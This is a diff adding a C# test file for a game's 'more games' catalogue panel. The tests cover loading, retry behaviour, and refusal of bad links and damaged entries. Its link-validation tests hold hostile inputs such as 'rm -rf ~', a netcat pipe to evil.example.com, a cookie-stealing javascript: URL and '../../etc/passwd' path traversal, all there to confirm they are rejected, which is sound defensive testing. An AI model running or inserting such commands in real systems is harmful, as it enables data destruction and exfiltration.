@@ -1,0 +1,298 @@
+using Tiptoe.Content;
+using Tiptoe.Desktop;
+using Tiptoe.Engine;
+using Tiptoe.Game;
+using Tiptoe.Services;
+using Tiptoe.Tests.Game;
+
+namespace Tiptoe.Tests.Sharing;
+
+[Collection("World")]
+public sealed class MoreGamesTests : IDisposable
+{
+    private const string Store = "https://play.example.com/store/apps/details?id=";
+    private static readonly string[] OtherGames = { "Hush Hollow", "Lantern Keep", "Moss Maze", "Pebble Parade", "Velvet Vault" };
+
+    private readonly List<string> folders = new();
+
+    /// <summary>The play scene with the desktop catalogue reading <paramref name="folder"/> (the shipped one by default).</summary>
+    private static GameWorld World(string? folder = null, bool online = true, string packageId = "com.tiptoe.game")
+    {
+        var w = new GameWorld(LevelFlowTests.Returning(3), online, configure: rt =>
+        {
+            rt.Services.Set<ILabelledCatalogue>(new CatalogueFolder(folder ?? DesktopServices.ShippedCatalogueFolder, rt, MoreGamesEntries.Template));
+        });
+        w.Platform.PackageIdentifier = packageId;
+        return w;
+    }
+
+    private static GameWorld World(ScriptedCatalogue catalogue, bool online)
+    {
+        var w = new GameWorld(LevelFlowTests.Returning(3), online, configure: rt => rt.Services.Set<ILabelledCatalogue>(catalogue));
+        w.Platform.PackageIdentifier = "com.tiptoe.game";
+        return w;
+    }
+
+    private static SceneObject Panel(GameWorld w) => w.Home.moreGamesPanel;
+    private static SceneObject Container(GameWorld w) => Panel(w).GetComponent<LoadMoreGamesAssets>()!.moreGamesParentPanel.SceneObject;
+    private static string[] EntryNames(GameWorld w) => Container(w).Children.Select(e => w.TextAt(e, "1")).ToArray();
+
+    private static void Open(GameWorld w) => w.Click(w.Named("MoreGamesButton").GetChild(0));
+
+    private static void OpenAndWaitForLoad(GameWorld w)
+    {
+        int before = w.Host.LogRecorder.Count("Loading images Successfully");
+        Open(w);
+        Assert.True(WaitFor(w, () => w.Host.LogRecorder.Count("Loading images Successfully") > before), "the catalogue never finished loading");
+    }
+
+    /// <summary>The desktop catalogue reads on a worker thread: frames run in real time until it has answered.</summary>
+    private static bool WaitFor(GameWorld w, Func<bool> condition)
+    {
+        var clock = System.Diagnostics.Stopwatch.StartNew();
+        while (!condition())
+        {
+            if (clock.Elapsed > TimeSpan.FromSeconds(20)) return false;
+            Thread.Sleep(2);
+            w.Host.Frames(1);
+        }
+        return true;
+    }
+
+    [Theory]
+    [InlineData("com.tiptoe.game", false)]
+    [InlineData("com.example.another", true)]
+    public void The_panel_lists_the_other_games_in_the_entry_font_in_black_and_leaves_out_empty_and_own_links(string packageId, bool tiptoeListed)
+    {
+        using var w = World(packageId: packageId);
+        OpenAndWaitForLoad(w);
+        Assert.True(Panel(w).ActiveSelf);
+        var expected = tiptoeListed ? OtherGames.Take(4).Append("Tiptoe").Append("Velvet Vault") : OtherGames;
+        Assert.Equal(expected, EntryNames(w));
+        foreach (var entry in Container(w).Children)
+        {
+            var label = entry.Child("1").GetComponent<Text>()!;
+            Assert.Same(Panel(w).GetComponent<LoadMoreGamesAssets>()!.useFont, label.Font);
+            Assert.Same(MoreGamesEntries.NameFont, label.Font);
+            Assert.Equal(Color.Black, label.Color);
+            Assert.Equal(Vector3One, entry.Transform.LocalScale);
+            Assert.NotNull(entry.Child("0").GetComponent<Image>()!.Picture);
+        }
+        Assert.DoesNotContain("Coming Soon", EntryNames(w));
+        Assert.False(Panel(w).GetChild(2).ActiveSelf);
+    }
+
+    private static readonly System.Numerics.Vector3 Vector3One = System.Numerics.Vector3.One;
+
+    [Fact]
+    public void Tapping_an_entry_opens_its_android_page_and_the_panel_stays_open()
+    {
+        using var w = World();
+        OpenAndWaitForLoad(w);
+        var lantern = Container(w).Children.Single(e => w.TextAt(e, "1") == "Lantern Keep");
+        w.Click(lantern);
+        Assert.Equal(new[] { Store + "com.tiptoe.lanternkeep" }, w.Platform.OpenedUrls);
+        Assert.True(Panel(w).ActiveSelf);
+    }
+
+    [Fact]
+    public void A_second_opening_adds_nothing_and_one_close_tap_closes_once_with_the_button_sliding_back()
+    {
+        using var w = World();
+        OpenAndWaitForLoad(w);
+        w.Click(Panel(w).Child("0/1"));
+        Assert.False(Panel(w).ActiveSelf);
+        w.Host.Seconds(1); // the button slides back in
+        OpenAndWaitForLoad(w);
+        Assert.Equal(OtherGames, EntryNames(w));
+
+        w.Click(Panel(w).Child("0/1"));
+        Assert.False(Panel(w).ActiveSelf);
+        w.Host.Frames(1);
+        Assert.Equal("SettingBtnIn", w.Named("MoreGamesButton").GetComponent<Animator>()!.CurrentState);
+        Assert.Empty(w.Platform.OpenedUrls);
+    }
+
+    [Fact]
+    public void Without_a_network_a_failed_load_shows_the_notice_retries_and_closes_the_panel_after_three_seconds()
+    {
+        var catalogue = new ScriptedCatalogue { Responder = _ => CatalogueLoad.Failed("no catalogue today") };
+        using var w = World(catalogue, online: false);
+        Open(w);
+        w.Host.Frames(1);
+        var notice = Panel(w).GetChild(2);
+        Assert.True(notice.ActiveSelf);
+        Assert.Equal(1, w.Host.LogRecorder.Count("Failed to load levels, retrying in 1 second..."));
+
+        w.Host.Seconds(2.8);
+        Assert.True(Panel(w).ActiveSelf);
+        Assert.True(catalogue.Requests >= 3, $"only {catalogue.Requests} loads were asked for");
+        w.Host.Seconds(0.4);
+        Assert.False(Panel(w).ActiveSelf);
+        Assert.False(notice.ActiveSelf);
+        Assert.Equal("SettingBtnIn", w.Named("MoreGamesButton").GetComponent<Animator>()!.CurrentState);
+
+        // Closing dropped the panel's pending retries.
+        int asked = catalogue.Requests;
+        w.Host.Seconds(3);
+        Assert.Equal(asked, catalogue.Requests);
+    }
+
+    [Fact]
+    public void With_a_network_a_failed_load_keeps_the_panel_open_without_the_notice_and_keeps_retrying()
+    {
+        var catalogue = new ScriptedCatalogue { Responder = _ => CatalogueLoad.Failed("no catalogue today") };
+        using var w = World(catalogue, online: true);
+        Open(w);
+        w.Host.Seconds(4.1);
+        Assert.True(Panel(w).ActiveSelf);
+        Assert.False(Panel(w).GetChild(2).ActiveSelf);
+        Assert.Equal(5, catalogue.Requests);
+        Assert.Equal(5, w.Host.LogRecorder.Count("Failed to load levels, retrying in 1 second..."));
+        Assert.Equal(0, Container(w).ChildCount);
+    }
+
+    [Fact]
+    public void The_desktop_catalogue_answers_later_on_the_main_thread_with_only_the_labelled_entries()
+    {
+        var folder = CatalogueWith(("a", Entry("Shelf A", Store + "a")), ("b", Entry("Shelf B", Store + "b", label: "Featured")));
+        using var w = World();
+        var catalogue = new CatalogueFolder(folder, w.Host.Runtime, MoreGamesEntries.Template);
+        CatalogueLoad? result = null;
+        int thread = -1;
+        catalogue.LoadAll(new[] { "MoreGames" }, r => { result = r; thread = Environment.CurrentManagedThreadId; });
+        Assert.Null(result);
+        Assert.True(WaitFor(w, () => result != null));
+        Assert.Equal(Environment.CurrentManagedThreadId, thread);
+        Assert.Equal(CatalogueStatus.Succeeded, result!.Status);
+        Assert.Equal(new[] { "Shelf A" }, result.Templates.Select(t => t.GetComponent<GameData>()!.gameName));
+
+        result = null;
+        catalogue.LoadAll(new[] { "MoreGames", "Featured" }, r => result = r);
+        Assert.True(WaitFor(w, () => result != null));
+        Assert.Empty(result!.Templates);
+    }
+
+    [Fact]
+    public void A_missing_catalogue_folder_is_a_failed_load_named_in_the_log()
+    {
+        var missing = Path.Combine(Path.GetTempPath(), "tiptoe-no-catalogue-" + Guid.NewGuid().ToString("N"));
+        using var w = World(missing, online: false);
+        Open(w);
+        Assert.True(WaitFor(w, () => Panel(w).GetChild(2).ActiveSelf));
+        Assert.Contains(w.Host.LogRecorder.Errors, e => e.Contains(missing) && e.Contains("cannot be read"));
+        Assert.True(w.Host.Until(() => !Panel(w).ActiveSelf, 5));
+        Assert.Equal(0, Container(w).ChildCount);
+    }
+
+    [Theory]
+    [InlineData("javascript:alert(document.cookie)")]
+    [InlineData("file:///etc/passwd")]
+    [InlineData("ftp://files.example.com/game.apk")]
+    [InlineData("https://play.example.com/store/apps/details?id=x`reboot`")]
+    [InlineData("https://play.example.com/store/apps/details?id=$(rm -rf ~)")]
+    [InlineData("https://play.example.com/a;touch /tmp/owned")]
+    [InlineData("https://play.example.com/a|nc evil.example.com 4444")]
+    [InlineData("https://play.example.com/a\ttab")]
+    [InlineData("--help")]
+    [InlineData("//play.example.com/store/apps/details?id=x")]
+    public void A_hostile_link_in_the_catalogue_is_listed_but_a_tap_opens_nothing_and_says_why(string link)
+    {
+        var folder = CatalogueWith(("hostile", Entry("Trap", link)), ("fine", Entry("Fine Game", Store + "com.tiptoe.fine")));
+        using var w = World(folder);
+        OpenAndWaitForLoad(w);
+        var trap = Container(w).Children.Single(e => w.TextAt(e, "1") == "Trap");
+        w.Click(trap);
+        Assert.Empty(w.Platform.OpenedUrls);
+        Assert.Contains(w.Host.LogRecorder.Lines, l => l.StartsWith("Refused to open the more-games link"));
+
+        w.Click(Container(w).Children.Single(e => w.TextAt(e, "1") == "Fine Game"));
+        Assert.Equal(new[] { Store + "com.tiptoe.fine" }, w.Platform.OpenedUrls);
+    }
+
+    [Theory]
+    [InlineData("https://play.example.com/store/apps/details?id=com.tiptoe.x&hl=en", true)]
+    [InlineData("http://games.example.com/tiptoe#top", true)]
+    [InlineData("HTTPS://PLAY.EXAMPLE.COM/store", true)]
+    [InlineData("https://", false)]
+    [InlineData("https://play.example.com/\"quoted\"", false)]
+    [InlineData("https://play.example.com/new\nline", false)]
+    public void Only_plain_web_addresses_count_as_links(string link, bool accepted) =>
+        Assert.Equal(accepted, LoadMoreGamesAssets.IsWebLink(link));
+
+    [Fact]
+    public void Damaged_entries_and_icons_are_named_in_the_log_and_the_rest_of_the_catalogue_still_shows()
+    {
+        var folder = CatalogueWith(
+            ("a-good", Entry("Good Game", Store + "com.tiptoe.good")),
+            ("b-broken", "{ \"labels\": [\"MoreGames\"], \"gameName\": \"Broken"),
+            ("c-number", "{ \"labels\": [\"MoreGames\"], \"gameName\": 12, \"androidLink\": \"" + Store + "n\" }"),
+            ("d-bad-icon", Entry("No Icon Game", Store + "com.tiptoe.noicon", icon: "d-bad-icon.png")),
+            ("e-escape", Entry("Escape Game", Store + "com.tiptoe.escape", icon: "../../etc/passwd")),
+            ("f-other-label", Entry("Other Shelf", Store + "com.tiptoe.other", label: "Featured")));
+        File.WriteAllText(Path.Combine(folder, "d-bad-icon.png"), "this is not a PNG");
+        using var w = World(folder);
+        OpenAndWaitForLoad(w);
+        Assert.Equal(new[] { "Good Game", "No Icon Game", "Escape Game" }, EntryNames(w));
+        Assert.Null(Container(w).GetChild(1).Child("0").GetComponent<Image>()!.Picture);
+        var errors = w.Host.LogRecorder.Errors;
+        Assert.Contains(errors, e => e.StartsWith("More-games entry 'b-broken.json' was left out"));
+        Assert.Contains(errors, e => e.StartsWith("More-games entry 'c-number.json' was left out") && e.Contains("'gameName' is not a string"));
+        Assert.Contains(errors, e => e.StartsWith("More-games entry 'd-bad-icon': the icon 'd-bad-icon.png' cannot be used"));
+        Assert.Contains(errors, e => e.StartsWith("More-games entry 'e-escape': the icon '../../etc/passwd' is not a file name"));
+        Assert.True(File.Exists(Path.Combine(folder, "b-broken.json")), "a damaged entry is left as it was");
+    }
+
+    [Fact]
+    public void A_template_without_its_record_stops_the_build_there_and_keeps_the_entries_before_it()
+    {
+        SceneObject Good(string name) => MoreGamesEntries.Template(new CatalogueEntry(name, new[] { "MoreGames" },
+            new Dictionary<string, string> { ["gameName"] = name, ["androidLink"] = Store + name.ToLowerInvariant() }, null));
+        var withoutRecord = UiKit.Node(null, "NoRecord");
+        withoutRecord.AddComponent<Button>();
+        UiKit.Label(withoutRecord, "Icon", "", 10, Color.White);
+        UiKit.Label(withoutRecord, "Name", "", 10, Color.White);
+        var catalogue = new ScriptedCatalogue
+        {
+            Responder = _ => new CatalogueLoad(CatalogueStatus.Succeeded, new[] { Good("First"), withoutRecord, Good("Third") }),
+        };
+        using var w = World(catalogue, online: true);
+        Open(w);
+        w.Host.Frames(2);
+        Assert.Equal(new[] { "First" }, EntryNames(w));
+        Assert.Contains(w.Host.LogRecorder.Errors, e => e == "More-games entry 'NoRecord' is missing its GameData; the entries after it were not built");
+    }
+
+    private string CatalogueWith(params (string Name, string Json)[] entries)
+    {
+        var folder = Path.Combine(Path.GetTempPath(), "tiptoe-catalogue-" + Guid.NewGuid().ToString("N"));
+        Directory.CreateDirectory(folder);
+        folders.Add(folder);
+        var icon = File.ReadAllBytes(Path.Combine(DesktopServices.ShippedCatalogueFolder, "moss-maze.png"));
+        foreach (var (name, json) in entries)
+        {
+            File.WriteAllText(Path.Combine(folder, name + ".json"), json);
+            File.WriteAllBytes(Path.Combine(folder, name + ".png"), icon);
+        }
+        return folder;
+    }
+
+    private static string Entry(string name, string link, string? icon = null, string label = "MoreGames")
+    {
+        var fields = new Dictionary<string, object>
+        {
+            ["labels"] = new[] { label },
+            ["gameName"] = name,
+            ["androidLink"] = link,
+            ["iOSLink"] = "https://apps.example.com/app/id1",
+        };
+        if (icon != null) fields["icon"] = icon;
+        return System.Text.Json.JsonSerializer.Serialize(fields);
+    }
+
+    public void Dispose()
+    {
+        foreach (var f in folders)
+            if (Directory.Exists(f)) Directory.Delete(f, recursive: true);
+    }
+}
